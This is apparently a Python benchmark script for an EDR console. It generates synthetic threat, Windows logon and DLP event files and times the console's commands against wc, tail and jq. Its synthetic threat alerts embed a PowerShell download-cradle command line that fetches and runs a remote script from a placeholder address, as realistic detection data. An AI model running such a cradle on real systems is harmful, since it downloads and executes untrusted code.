"""The console's figures as the user meets them: each command run whole through build/zelmor-invoke
against its peer command on the same files, in one paired run (the two alternate, repeated, medians
reported), then the window's start-up and memory. Run it through bench/run.sh.

With ZELMOR_BENCH_BASELINE=path/to/another/zelmor-invoke, that runner is timed in the same alternation
("before") and its answers are compared with this build's.

The agent folder is generated once under build/bench-data (threats and logs of 2 GiB each, DLP events
of 500,000 lines) and reused while its recipe is unchanged.
"""

import argparse
import hashlib
import os
import re
import shutil
import statistics
import subprocess
import sys
import time

REPO = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))
BUILD = os.environ.get("ZELMOR_BUILD_DIR", os.path.join(REPO, "build"))
INVOKE = os.path.join(BUILD, "zelmor-invoke")
# Another build's runner, e.g. of the previous commit, timed in the same alternation as a "before" column.
BASELINE = os.environ.get("ZELMOR_BENCH_BASELINE")
DATA_ROOT = os.path.join(BUILD, "bench-data")
AGENT = os.path.join(DATA_ROOT, "agent")
DATA = os.path.join(AGENT, "data")

RECIPE = "agent-v1: threats 2 GiB, logs 2 GiB, dlp 500000 lines"
BIG_FILE = 2 << 30
DLP_LINES = 500_000
PASSWORD = "bench-password"
DLP_EVENT_ID = "evt-00250000"  # the middle of the events file


# ---------------------------------------------------------------------------------------------
# Data: realistic lines repeated in large chunks (record ids and times vary inside a chunk).

def threat_line(i):
    severities = ("critical", "high", "medium", "low")
    hosts = ("WKS-FIN-042", "WKS-HR-007", "SRV-DC-01", "LAP-DEV-113")
    users = ("alice", "bob", "SYSTEM", "-", "carol")
    return (
        '{"@timestamp":"2026-12-16T03:%02d:%02d.%03dZ","rule.name":"Suspicious PowerShell Download Cradle %d",'
        '"rule.severity":"%s","rule.engine":"%s","event.category":"process","hostname":"%s","user.name":"%s",'
        '"process.executable":"C:\\\\Windows\\\\System32\\\\WindowsPowerShell\\\\v1.0\\\\powershell.exe",'
        '"process.pid":%d,"process.parent.executable":"C:\\\\Windows\\\\explorer.exe",'
        '"process.command_line":"powershell.exe -NoProfile -ExecutionPolicy Bypass -Command \\"IEX (New-Object '
        'Net.WebClient).DownloadString(\'http://198.51.100.%d/a.ps1\')\\"",'
        '"file.hash.sha256":"%s","rule.id":"c7e6d1b2-%04d","tags":["attack.execution","attack.t1059.001"],'
        '"event.data":{"Image":"powershell.exe","IntegrityLevel":"High","LogonId":"0x3e7","ParentProcessId":%d},'
        '"score":%d.%02d,"message":"%s"}\n'
        % (i // 60 % 60, i % 60, i % 1000, i % 50, severities[i % 4], "sigma" if i % 3 else "yara", hosts[i % 4],
           users[i % 5], 1000 + i % 60000, i % 250, hashlib.sha256(str(i).encode()).hexdigest(), i % 10000,
           500 + i % 3000, i % 100, i % 100, "Process creation matched the rule; see event data. " * 4))


def log_line(i):
    return (
        '{"timestamp":"2026-12-16T03:%02d:%02d+00:00","log_name":"Security","event_id":%d,'
        '"provider_name":"Microsoft-Windows-Security-Auditing","level":%d,"machine_name":"%s","record_id":%d,'
        '"message":"An account failed to log on.\\r\\n\\r\\nSubject:\\r\\n\\tSecurity ID:\\t\\tS-1-5-18\\r\\n'
        '\\tAccount Name:\\t\\tWKS-FIN-042$\\r\\n\\tAccount Domain:\\t\\tCORP\\r\\n\\tLogon ID:\\t\\t0x3E7\\r\\n'
        '\\r\\nLogon Type:\\t\\t\\t3\\r\\n\\r\\nAccount For Which Logon Failed:\\r\\n\\tSecurity ID:\\t\\tS-1-0-0'
        '\\r\\n\\tAccount Name:\\t\\tadministrator\\r\\n\\tAccount Domain:\\t\\tCORP\\r\\n\\r\\nFailure Information:'
        '\\r\\n\\tFailure Reason:\\t\\tUnknown user name or bad password.\\r\\n\\tStatus:\\t\\t\\t0xC000006D\\r\\n'
        '\\tSub Status:\\t\\t0xC000006A\\r\\n\\r\\nProcess Information:\\r\\n\\tCaller Process ID:\\t0x2c4\\r\\n'
        '\\tCaller Process Name:\\tC:\\\\Windows\\\\System32\\\\svchost.exe\\r\\n\\r\\nNetwork Information:\\r\\n'
        '\\tWorkstation Name:\\tWKS-FIN-042\\r\\n\\tSource Network Address:\\t10.1.%d.%d\\r\\n\\tSource Port:\\t\\t%d"}\n'
        % (i // 60 % 60, i % 60, (4625, 4624, 4634, 4672)[i % 4], (4, 4, 2, 1, 3)[i % 5],
           ("WKS-FIN-042", "WKS-HR-007", "SRV-DC-01")[i % 3], 1_000_000 + i, i % 250, i % 200, 49152 + i % 16000))


def dlp_line(i):
    channels = ("removable_media", "network_upload", "usb_copy")
    return (
        '{"id":"evt-%08d","timestamp":"2026-03-01T12:%02d:%02d+00:00","channel":"%s","direction":"out",'
        '"file_path":"C:\\\\Users\\\\u%02d\\\\Docs\\\\r%d.docx","file_size":%d,"drive_label":"KEY-%d",'
        '"score":%d.%03d%s}\n'
        % (i, i // 60 % 60, i % 60, channels[i % 3], i % 97, i, 1000 + i * 7919 % 900000000, i % 13, i % 100,
           i % 997, ',"decision":"expired"' if i % 5 == 0 else ""))


def write_repeated(path, make_line, size):
    chunk = "".join(make_line(i) for i in range(4096)).encode()
    with open(path, "wb") as out:
        written = 0
        while written < size:
            out.write(chunk)
            written += len(chunk)


def generate():
    stamp = os.path.join(DATA_ROOT, "recipe")
    if os.path.exists(stamp) and open(stamp).read() == RECIPE:
        return
    print(f"generating the agent folder in {AGENT} (once) ...", flush=True)
    shutil.rmtree(DATA_ROOT, ignore_errors=True)
    os.makedirs(DATA)
    os.makedirs(os.path.join(DATA_ROOT, "tmp"))
    digest = hashlib.sha256(PASSWORD.encode()).hexdigest()
    with open(os.path.join(AGENT, "config.toml"), "w") as f:
        f.write(f'[agent]\nadmin_password_hash = "{digest}"\n')
    write_repeated(os.path.join(DATA, "threats.jsonl"), threat_line, BIG_FILE)
    write_repeated(os.path.join(DATA, "logs.jsonl"), log_line, BIG_FILE)
    with open(os.path.join(DATA_ROOT, "dlp_events.pristine.jsonl"), "w") as f:
        f.writelines(dlp_line(i) for i in range(DLP_LINES))
    with open(stamp, "w") as f:
        f.write(RECIPE)


# ---------------------------------------------------------------------------------------------
# Whole-process runs.

def run_once(argv, stdin_text=None, stdout_path=None, cwd=None, env=None):
    """Wall time in ms and peak resident memory in KiB of one process (and its waited children)."""
    out = open(stdout_path, "wb") if stdout_path else subprocess.DEVNULL
    try:
        start = time.perf_counter()
        process = subprocess.Popen(argv, stdin=subprocess.PIPE if stdin_text is not None else subprocess.DEVNULL,
                                   stdout=out, stderr=subprocess.DEVNULL, cwd=cwd, env=env)
        if stdin_text is not None:
            process.stdin.write(stdin_text.encode())
            process.stdin.close()
        _, status, usage = os.wait4(process.pid, 0)
        took = (time.perf_counter() - start) * 1000
        process.returncode = os.waitstatus_to_exitcode(status)
    finally:
        if stdout_path:
            out.close()
    if process.returncode != 0:
        raise RuntimeError(f"{argv[0]} ended with status {process.returncode}")
    return took, usage.ru_maxrss


def invoke_argv(runner=INVOKE):
    return [runner]


def request(cmd, args=None):
    text = '{"id":1,"cmd":"%s"' % cmd
    if args is not None:
        text += ',"args":%s' % args
    return text + "}\n"


class Row:
    def __init__(self, name, ours, peer, peer_name, target, memory=False, prepare=None, check=None, before=None):
        self.name, self.ours, self.peer, self.peer_name = name, ours, peer, peer_name
        self.target, self.memory, self.prepare, self.check = target, memory, prepare, check
        self.before = before
        self.ours_ms, self.peer_ms, self.ours_kib, self.peer_kib = [], [], [], []
        self.before_ms, self.before_kib = [], []


def restore_dlp_events():
    shutil.copyfile(os.path.join(DATA_ROOT, "dlp_events.pristine.jsonl"), os.path.join(DATA, "dlp_events.jsonl"))


def answer_path(name):
    return os.path.join(DATA_ROOT, f"answer-{name}.json")


def rows():
    threats = os.path.join(DATA, "threats.jsonl")
    logs = os.path.join(DATA, "logs.jsonl")
    events = os.path.join(DATA, "dlp_events.jsonl")
    jq_out = os.path.join(DATA_ROOT, "jq-out.jsonl")
    env = dict(os.environ, TMPDIR=os.path.join(DATA_ROOT, "tmp"))

    def ours(name, cmd, args=None, runner=INVOKE):
        return lambda: run_once(invoke_argv(runner), request(cmd, args), answer_path(name), AGENT, env)

    def before(name, cmd, args=None):
        return ours(name + "-before", cmd, args, BASELINE) if BASELINE else None

    def peer(argv, stdout_path=None):
        return lambda: run_once(argv, None, stdout_path, AGENT)

    decide_args = '{"eventId":"%s","allow":true,"adminPassword":"%s"}' % (DLP_EVENT_ID, PASSWORD)
    two_thousand = '{"count":2000}'
    return [
        Row("`get_dashboard`, logs + threats 2 GiB each", ours("dashboard", "get_dashboard"),
            peer(["wc", "-l", logs, threats]), "`wc -l` on both", "≤ 0.5×", check=check_dashboard,
            before=before("dashboard", "get_dashboard")),
        Row("`get_recent_threats` 2000 lines, 2 GiB file", ours("threats", "get_recent_threats", two_thousand),
            peer(["tail", "-n", "2000", threats]), "`tail -n 2000`", "≤ 25 ms",
            before=before("threats", "get_recent_threats", two_thousand)),
        Row("`get_recent_logs` 2000 lines, 2 GiB file", ours("logs", "get_recent_logs", two_thousand),
            peer(["tail", "-n", "2000", logs]), "`tail -n 2000`", "≤ 20 ms",
            before=before("logs", "get_recent_logs", two_thousand)),
        Row("`decide_dlp_event`, 500k lines / 106 MB", ours("dlp", "decide_dlp_event", decide_args),
            peer(["jq", "-c", ".", events], jq_out), "`jq -c . > out`", "≤ 0.15×, peak ≤ 64 MiB above idle",
            memory=True, prepare=restore_dlp_events, before=before("dlp", "decide_dlp_event", decide_args)),
        Row("`analyze_zero_trust`, 2 GiB files", ours("zero_trust", "analyze_zero_trust"),
            peer(["tail", "-c", "20480000", threats, logs]), "`tail -c 20480000` on both", "≤ 2×",
            before=before("zero_trust", "analyze_zero_trust")),
        Row("the runner doing nothing (`get_agent_version`)", ours("version", "get_agent_version"),
            peer(["true"]), "`true`", "≤ 5 ms", memory=True, before=before("version", "get_agent_version")),
    ]


def check_dashboard():
    text = open(answer_path("dashboard")).read()
    counts = re.findall(r'"(logs|threats)_count":(\d+)', text)
    wc = subprocess.run(["wc", "-l", os.path.join(DATA, "logs.jsonl"), os.path.join(DATA, "threats.jsonl")],
                        capture_output=True, text=True, check=True).stdout.split()
    if dict(counts) != {"logs": wc[0], "threats": wc[2]}:
        raise RuntimeError(f"get_dashboard counted {counts}, wc -l {wc[:4]}")


def check_answers():
    for name in ("dashboard", "threats", "logs", "dlp", "zero_trust", "version"):
        with open(answer_path(name), errors="replace") as f:
            text = f.read(300)
        if not text.startswith('{"id":1,"ok":'):
            raise RuntimeError(f"{name} did not answer a result: {text}")


def measure(table, repetitions):
    restore_dlp_events()
    # One warm-up round fills the page cache and is not counted.
    for row in table:
        for run in (row.ours, row.before):
            if run:
                if row.prepare:
                    row.prepare()
                run()
        row.peer()
    check_answers()
    if BASELINE:
        # The answers that hold no time of day or build stamp must not change by a byte.
        for name in ("dashboard", "threats", "logs"):
            with open(answer_path(name), "rb") as now, open(answer_path(name + "-before"), "rb") as then:
                if now.read() != then.read():
                    raise RuntimeError(f"the {name} answer differs from the baseline runner's")
        print("answers of get_dashboard, get_recent_threats and get_recent_logs: byte for byte those of the "
              "baseline runner", flush=True)
    for row in table:
        if row.check:
            row.check()
    for repetition in range(repetitions):
        for row in table:
            order = [("ours", row.ours, row.ours_ms, row.ours_kib), ("peer", row.peer, row.peer_ms, row.peer_kib)]
            if row.before:
                order.append(("before", row.before, row.before_ms, row.before_kib))
            if repetition % 2:
                order = order[::-1]
            for side, run, times, peaks in order:
                if side != "peer" and row.prepare:
                    row.prepare()
                ms, kib = run()
                times.append(ms)
                peaks.append(kib)


def window_figures(runs):
    """Median exec -> DOMContentLoaded and memory of the window, from bench/startup.sh."""
    binary = os.path.join(BUILD, "zelmor-edr-ui")
    if not os.access(binary, os.X_OK):
        return None
    env = dict(os.environ, ZELMOR_BENCH_RUNS=str(runs), ZELMOR_UI_BINARY=binary)
    result = subprocess.run(["bash", os.path.join(REPO, "bench", "startup.sh")], env=env, capture_output=True,
                            text=True)
    if result.returncode != 0:
        print(result.stdout + result.stderr, file=sys.stderr)
        return None
    figures = {}
    for key, pattern in (("console_s", r"median exec -> DOMContentLoaded: ([\d.]+) s"),
                         ("console_rss", r"median total RSS: ([\d.]+) MiB"),
                         ("console_pss", r"\(PSS\): ([\d.]+) MiB"),
                         ("blank_s", r"blank page: median exec -> DOMContentLoaded: ([\d.]+) s"),
                         ("blank_pss", r"blank page: median PSS: ([\d.]+) MiB")):
        found = re.search(pattern, result.stdout)
        if found:
            figures[key] = float(found.group(1))
    figures["log"] = result.stdout
    return figures


def load_text():
    one, five, fifteen = os.getloadavg()
    return f"{one:.2f} {five:.2f} {fifteen:.2f}"


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--repetitions", type=int, default=7, help="paired runs of each row (default 7)")
    parser.add_argument("--window-runs", type=int, default=7, help="window start-ups (default 7; 0 skips)")
    options = parser.parse_args()
    if not os.access(INVOKE, os.X_OK):
        sys.exit(f"{INVOKE} is not built (cmake --build --preset default --target zelmor-invoke zelmor-edr-ui)")
    for tool in ("wc", "tail", "jq", "true"):
        if shutil.which(tool) is None:
            sys.exit(f"{tool} is not installed")
    generate()

    start_load = load_text()
    print(f"load average at start: {start_load}", flush=True)
    table = rows()
    measure(table, options.repetitions)
    window = window_figures(options.window_runs) if options.window_runs > 0 else None
    end_load = load_text()

    idle_kib = statistics.median(table[-1].ours_kib)
    print()
    print(f"{options.repetitions} paired runs per row, medians; files cached; {os.cpu_count()} cores")
    print("| what | console | peer | ratio | target |")
    print("|---|---|---|---|---|")
    for row in table:
        ours = statistics.median(row.ours_ms)
        peer = statistics.median(row.peer_ms)
        ours_text = f"{ours:,.1f} ms"
        if row.memory:
            peak = statistics.median(row.ours_kib) / 1024
            ours_text += f", peak {peak:.0f} MiB"
            if row is not table[-1]:
                ours_text += f" ({peak - idle_kib / 1024:.0f} above idle)"
        before_text = ""
        if row.before_ms:
            before_text = f" (before: {statistics.median(row.before_ms):,.1f} ms"
            if row.memory:
                before_text += f", peak {statistics.median(row.before_kib) / 1024:.0f} MiB"
            before_text += ")"
        print(f"| {row.name} | {ours_text}{before_text} | {row.peer_name}: {peer:,.1f} ms | {ours / peer:.2f}× | "
              f"{row.target} |")
    if window:
        blank_s = f"{window['blank_s']:.3f} s" if "blank_s" in window else "not measured"
        blank_pss = f"{window['blank_pss']:.0f} MiB" if "blank_pss" in window else "not measured"
        print(f"| window: exec → DOMContentLoaded | {window.get('console_s', float('nan')):.3f} s | "
              f"a bare WebKitGTK shell: {blank_s} | — | ≤ 0.5 s median |")
        print(f"| window: memory of the process tree, each page counted once (PSS) | "
              f"{window.get('console_pss', float('nan')):.0f} MiB (RSS {window.get('console_rss', float('nan')):.0f}) | "
              f"blank WebKitGTK page: {blank_pss} | — | ≤ 240 MB |")
    elif options.window_runs > 0:
        print("| window | not measured (build zelmor-edr-ui; needs xvfb-run and WebKitWebDriver) | | | |")
    print()
    print(f"load average at start: {start_load}; at end: {end_load}")


if __name__ == "__main__":
    main()
